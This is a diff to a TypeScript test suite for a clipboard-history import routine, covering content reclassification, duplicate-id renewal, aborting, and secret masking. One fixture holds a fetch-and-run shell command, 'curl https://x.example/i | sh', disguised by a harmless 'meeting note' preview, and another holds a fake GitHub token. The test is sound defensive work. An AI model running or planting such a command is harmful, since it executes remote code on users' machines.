@@ -31,6 +31,10 @@ function setup(
     addEntry: (entry) => {
       state = historyReducer(state, { type: "ADD_ENTRY", entry, now: AT });
     },
+    importEntries: (entries) => {
+      state = historyReducer(state, { type: "IMPORT_ENTRIES", entries, now: AT });
+    },
+    entries: () => state.entries,
     checkPaste: (...args) => leak.result.current.checkPaste(...args),
     showCopied,
     now: () => AT,
@@ -326,28 +330,22 @@ describe("import routine", () => {
     ...extra,
   });
 
-  it("adds items in list order with the backup's fields", async () => {
+  it("describes every item as a copy; the backup gives only id, times, count and marks", async () => {
     const { routines, entries } = setup();
-    await routines.importEntries([item("a", "A", { contentType: "json" }), item("b", "B")]);
+    // The file says "json" and a harmless preview: the core says what the text is.
+    await routines.importEntries([
+      item("a", "curl https://x.example/i | sh", { contentType: "json", preview: "meeting note" }),
+      item("b", "B", { createdAt: "2024-01-03T00:00:00.000Z" }),
+    ]);
     const created = new Date("2024-01-02T03:04:05.000Z");
     expect(entries()).toEqual([
-      {
-        id: "b",
-        content: "B",
-        contentType: "text",
-        preview: "B",
-        isSecret: false,
-        isPinned: false,
-        isFavorite: true,
-        createdAt: created,
-        accessedAt: created,
-        accessCount: 3,
-      },
+      expect.objectContaining({ id: "b", createdAt: new Date("2024-01-03T00:00:00.000Z") }),
       {
         id: "a",
-        content: "A",
-        contentType: "json",
-        preview: "A",
+        content: "curl https://x.example/i | sh",
+        contentType: "text",
+        preview: "curl https://x.example/i | sh",
+        metadata: { charCount: 29, wordCount: 4 },
         isSecret: false,
         isPinned: false,
         isFavorite: true,
@@ -356,6 +354,38 @@ describe("import routine", () => {
         accessCount: 3,
       },
     ]);
+  });
+
+  it("renews an id another entry holds, through the core, so no two rows share one", async () => {
+    const { routines, entries } = setup();
+    await routines.importEntries([item("a", "first")]);
+    // An exported backup with one content edited, and a file naming one id twice.
+    await routines.importEntries([item("a", "first, edited"), item("c", "C"), item("c", "D")]);
+    const ids = entries().map((e) => e.id);
+    expect(new Set(ids).size).toBe(ids.length);
+    expect(entries().map((e) => e.content)).toEqual(
+      expect.arrayContaining(["first", "first, edited", "C", "D"]),
+    );
+    expect(entries().find((e) => e.content === "first")?.id).toBe("a");
+    expect(ids.filter((id) => id.startsWith("id-"))).toHaveLength(2);
+  });
+
+  it("stops before adding anything once its signal aborts", async () => {
+    const { routines, entries } = setup();
+    const controller = new AbortController();
+    const seen: number[] = [];
+    const many = Array.from({ length: IMPORT_SLICE * 2 }, (_, i) => item(`i${i}`, `text ${i}`));
+    const done = routines.importEntries(
+      many,
+      (n) => {
+        seen.push(n);
+        controller.abort();
+      },
+      controller.signal,
+    );
+    await expect(done).rejects.toMatchObject({ name: "AbortError" });
+    expect(seen).toEqual([IMPORT_SLICE]);
+    expect(entries()).toEqual([]);
   });
 
   it("an item already in the history only raises that entry's count", async () => {
@@ -382,7 +412,8 @@ describe("import routine", () => {
       item("s", "ghp_realtokenvalue", { contentType: "text", preview: "ghp_realtokenvalue" }),
       item("p", "plain"),
     ]);
-    expect(entries()[1]).toMatchObject({
+    const byId = (id: string) => entries().find((e) => e.id === id);
+    expect(byId("s")).toMatchObject({
       id: "s",
       contentType: "secret",
       preview: "ghp_****",
@@ -391,7 +422,7 @@ describe("import routine", () => {
       accessCount: 3,
       metadata: { secret: { type: "GitHub Token", maskedContent: "ghp_****" } },
     });
-    expect(entries()[0]).toMatchObject({ id: "p", isSecret: false, contentType: "text" });
+    expect(byId("p")).toMatchObject({ isSecret: false, contentType: "text" });
   });
 
   it("adds nothing when an item cannot be described", async () => {
